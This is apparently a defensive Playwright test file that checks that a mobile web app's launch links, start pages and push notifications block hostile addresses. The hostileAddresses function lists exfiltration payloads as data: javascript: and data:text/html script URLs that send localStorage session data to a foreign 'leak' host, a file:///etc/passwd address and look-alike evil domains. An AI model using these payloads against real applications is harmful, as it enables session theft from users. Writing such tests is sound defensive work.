import type { Server } from "node:http";
import { serve } from "@hono/node-server";
import type { Page } from "playwright-core";
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import { createWebApp } from "../../sandbox/web/server";
import { type Stack, startStack } from "./harness";

// The links an attacker would send a signed-in driver (a launch link, a start page, a push), tried
// in Chromium against the sandbox: none may run script on the app's origin, load the app into a
// frame, or hand a host outside the deployment the driver's identity. A platform page still opens
// signed in.

const WEB_PAGE = 'section.page[data-route="pages/h5WebView/h5WebView"]';
const IDENTITY_KEYS = ["mobileNo", "userNickName", "userid", "userId", "tokenid", "ticket"];

let stack: Stack;
let foreign: { server: Server; url: string; requests: string[] };
beforeAll(async () => {
  stack = await startStack();
  // A host outside the deployment that keeps every address asked of it.
  foreign = await new Promise((resolve) => {
    const requests: string[] = [];
    const app = createWebApp({ title: "外部站点", kind: "platform" });
    const server = serve(
      {
        fetch: (request) => {
          requests.push(request.url);
          return app.fetch(request);
        },
        port: 0,
        hostname: "127.0.0.1",
      },
      (info) => resolve({ server, url: `http://127.0.0.1:${info.port}/`, requests }),
    ) as Server;
  });
});
afterAll(async () => {
  await new Promise<void>((resolve) => {
    foreign?.server.close(() => resolve());
    foreign?.server.closeAllConnections();
  });
  await stack?.close();
});

/** The hostile addresses, made once the servers' ports are known. */
function hostileAddresses(): string[] {
  const app = new URL(stack.appUrl);
  const leak = `fetch('${foreign.url}leak?'+encodeURIComponent(localStorage.getItem('vt.app:userInfo')))`;
  return [
    `javascript:top.__pwned=1;parent.__pwned=1;${leak}`,
    `JaVaScRiPt:top.__pwned=1;${leak}`,
    `data:text/html,<script>try{top.__pwned=1}catch(e){};${leak}</script>`,
    "file:///etc/passwd",
    stack.appUrl,
    `${stack.appUrl.toUpperCase()}index.html`,
    `http://localhost:${app.port}/`,
    `http://${new URL(stack.sandbox.urls.web).host}@${new URL(foreign.url).host}/userinfo`,
    `${foreign.url}steal`,
    `${foreign.url.toUpperCase()}STEAL-MIXED`,
    `http://127.0.0.1.evil/look-alike`,
    `http://platform.example.evil.com/look-alike`,
  ];
}

function launchAddress(record: Record<string, unknown>): string {
  const url = new URL(stack.appAddress());
  url.searchParams.set(
    "launch",
    `ventoro://${Buffer.from(JSON.stringify(record), "utf8").toString("base64")}`,
  );
  return url.toString();
}

/** The app started with `?open=`. */
function startPage(address: string): string {
  const url = new URL(stack.appAddress());
  url.searchParams.set("open", address);
  return url.toString();
}

const toWebScreen = (address: string, key: "path" | "url") =>
  `/pages/h5WebView/h5WebView?${key}=${encodeURIComponent(address)}`;

/** How each entry hands an address to the app, on a signed-in page. */
const entries: Array<[string, (page: Page, address: string) => Promise<void>]> = [
  [
    "a launch link to a web page",
    (page, a) => page.goto(launchAddress({ linkType: 2, linkUrl: a })).then(() => {}),
  ],
  [
    "a launch link to the web page screen by path",
    (page, a) => page.goto(launchAddress({ linkType: 3, linkUrl: toWebScreen(a, "path") })).then(() => {}),
  ],
  [
    "a launch link to the web page screen by url",
    (page, a) => page.goto(launchAddress({ linkType: "3", linkUrl: toWebScreen(a, "url") })).then(() => {}),
  ],
  ["a start page", (page, a) => page.goto(startPage(a)).then(() => {})],
  [
    "a start page naming the web page screen",
    (page, a) => page.goto(startPage(toWebScreen(a, "path"))).then(() => {}),
  ],
  [
    "a tapped push",
    async (page, a) => {
      const cid = await stack.pushClientId(page);
      await stack.control("POST", "__sandbox/push", {
        cid,
        kind: "click",
        title: "运单提醒",
        content: "请查看",
        payload: JSON.stringify({ linkType: 2, linkUrl: a }),
      });
    },
  ],
];

async function signedInPage() {
  const page = await stack.newPage();
  const session = await stack.newSession();
  await stack.signIn(page, session);
  const dialogs: string[] = [];
  page.on("dialog", (dialog) => {
    dialogs.push(dialog.message());
    void dialog.dismiss();
  });
  return { page, session, dialogs };
}

/** What the attacker won: script on the app's origin, the app in a frame, or the identity abroad. */
async function harm(page: Page, secrets: string[]): Promise<string[]> {
  const found: string[] = [];
  if (await page.evaluate(() => (window as { __pwned?: unknown }).__pwned !== undefined))
    found.push("script ran on the app's origin");
  const app = new URL(stack.appUrl);
  const deployment = [stack.sandbox.urls.api, stack.sandbox.urls.web, stack.sandbox.urls.partners].map(
    (address) => new URL(address).origin,
  );
  for (const frame of page.frames()) {
    // A frame that has not navigated yet has no address at all.
    if (frame === page.mainFrame() || !URL.canParse(frame.url())) continue;
    const url = new URL(frame.url());
    // An empty frame, or the browser's own page for a host that does not resolve.
    if (url.protocol === "about:" || url.protocol === "chrome-error:") continue;
    if (url.port === app.port && ["127.0.0.1", "localhost", "[::1]"].includes(url.hostname))
      found.push(`the app in a frame: ${url.href}`);
    if (url.protocol !== "http:" && url.protocol !== "https:") found.push(`a ${url.protocol} frame`);
    if (!deployment.includes(url.origin)) {
      const named = IDENTITY_KEYS.filter((key) => url.searchParams.has(key));
      if (named.length > 0) found.push(`identity to ${url.origin}: ${named.join(",")}`);
    }
  }
  for (const request of foreign.requests) {
    if (request.includes("/leak")) found.push("the session sent abroad");
    for (const secret of secrets) if (request.includes(secret)) found.push("a secret in a foreign request");
  }
  return found;
}

describe("hostile links, signed in", () => {
  // Each entry on a page of its own, side by side; the foreign host's log is shared and only grows.
  it.concurrent.each(entries)(
    "%s opens nothing harmful",
    async (_, deliver) => {
      const { page, session, dialogs } = await signedInPage();
      const secrets = [session.tokenId, session.refreshTokenId];
      const outcomes: Record<string, string[]> = {};
      for (const address of hostileAddresses()) {
        await deliver(page, address);
        // The launch link waits 500 ms and a refresh; a push 800 ms after its refresh.
        await page.waitForTimeout(1400);
        const found = await harm(page, secrets);
        if (found.length > 0) outcomes[address] = found;
      }
      expect(outcomes).toEqual({});
      expect(dialogs).toEqual([]);
      await page.context().close();
    },
    150_000,
  );

  it("a foreign page opens bare: it loads, without identity, ticket or bridge", async () => {
    const { page } = await signedInPage();
    await page.goto(launchAddress({ linkType: 2, linkUrl: `${foreign.url}playground/` }));
    const frame = page.locator(`${WEB_PAGE} iframe.hosted-frame`);
    await frame.waitFor({ state: "attached", timeout: 10_000 });
    const src = new URL((await frame.getAttribute("src")) ?? "");
    expect(src.href).toBe(`${foreign.url}playground/`);
    await page.context().close();
  });

  it("a platform page still opens signed in", async () => {
    const { page, session } = await signedInPage();
    await page.goto(launchAddress({ linkType: 2, linkUrl: `${stack.sandbox.urls.web}playground/` }));
    const frame = page.locator(`${WEB_PAGE} iframe.hosted-frame`);
    await frame.waitFor({ state: "attached", timeout: 10_000 });
    const src = new URL((await frame.getAttribute("src")) ?? "");
    expect(src.origin).toBe(new URL(stack.sandbox.urls.web).origin);
    expect(src.searchParams.get("userid")).toBe(String(session.userId));
    expect(src.searchParams.get("tokenid")).toMatch(/./);
    expect(src.searchParams.get("ticket")).toMatch(/^[0-9a-f]{32}$/);
    await page.context().close();
  });
});
